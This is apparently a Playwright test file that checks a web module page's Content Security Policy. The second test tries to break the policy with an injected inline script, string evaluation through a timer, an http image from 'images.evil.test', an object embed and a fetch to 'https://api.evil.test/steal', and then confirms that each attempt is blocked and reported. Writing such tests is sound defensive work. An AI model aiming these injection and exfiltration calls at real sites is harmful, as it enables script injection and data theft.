import { expect, test } from '@playwright/test';
import { backend } from '../support/backend';
import { openDevHost } from '../support/devHost';
import { guard, guardedLaunch, modulePolicy } from '../support/guard';

test.use(guardedLaunch);
test.beforeEach(() => backend.reset());

test('the module page carries the strict policy and runs under it without violations', async ({ page }) => {
  const watch = await guard(page);
  const host = await openDevHost(page);
  await host.launch({ routeName: '/KTSearchController' });
  await expect(host.module.getByText('搜索历史')).toBeVisible();
  const { policy, html } = await host.frame().evaluate(() => ({
    policy: document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content'),
    html: document.documentElement.outerHTML,
  }));
  // The one inline script, the page's start-up script, is admitted by its hash.
  expect(policy).toBe(modulePolicy(html));
  expect(policy).toMatch(/script-src 'self' 'sha256-[A-Za-z0-9+/]+=*';/);
  expect(watch.policyServed()).toBe(true);
  expect(watch.violations).toEqual([]);
  expect(watch.pageErrors).toEqual([]);
});

test('the policy blocks inline script, eval, foreign images and foreign connections, and each is reported', async ({
  page,
}) => {
  const watch = await guard(page);
  const host = await openDevHost(page);
  const outcome = await host.frame().evaluate(async () => {
    const w = window as unknown as { __inline?: number };
    const script = document.createElement('script');
    script.textContent = 'window.__inline = 1';
    document.body.append(script);
    // A string handed to a timer is compiled by the page itself, under its policy (code run
    // by the test driver is exempt from it).
    (setTimeout as (code: string, ms: number) => number)('window.__evaluated = 1', 0);
    await new Promise((resolve) => setTimeout(resolve, 50));
    const evalRan = (window as unknown as { __evaluated?: number }).__evaluated === 1;
    const img = document.createElement('img');
    // Pictures may come from any https origin (covers live on CDNs); not over plain http.
    img.src = 'http://images.evil.test/x.png';
    document.body.append(img);
    let fetched = true;
    try {
      await fetch('https://api.evil.test/steal');
    } catch {
      fetched = false;
    }
    const embed = document.createElement('object');
    embed.data = '/x.swf';
    document.body.append(embed);
    return { inline: w.__inline, evalRan, fetched };
  });
  expect(outcome).toEqual({ inline: undefined, evalRan: false, fetched: false });
  await expect
    .poll(() => watch.violations.map((v) => v.split(' ')[0]).sort())
    .toEqual(['connect-src', 'img-src', 'object-src', 'script-src', 'script-src-elem']);
});
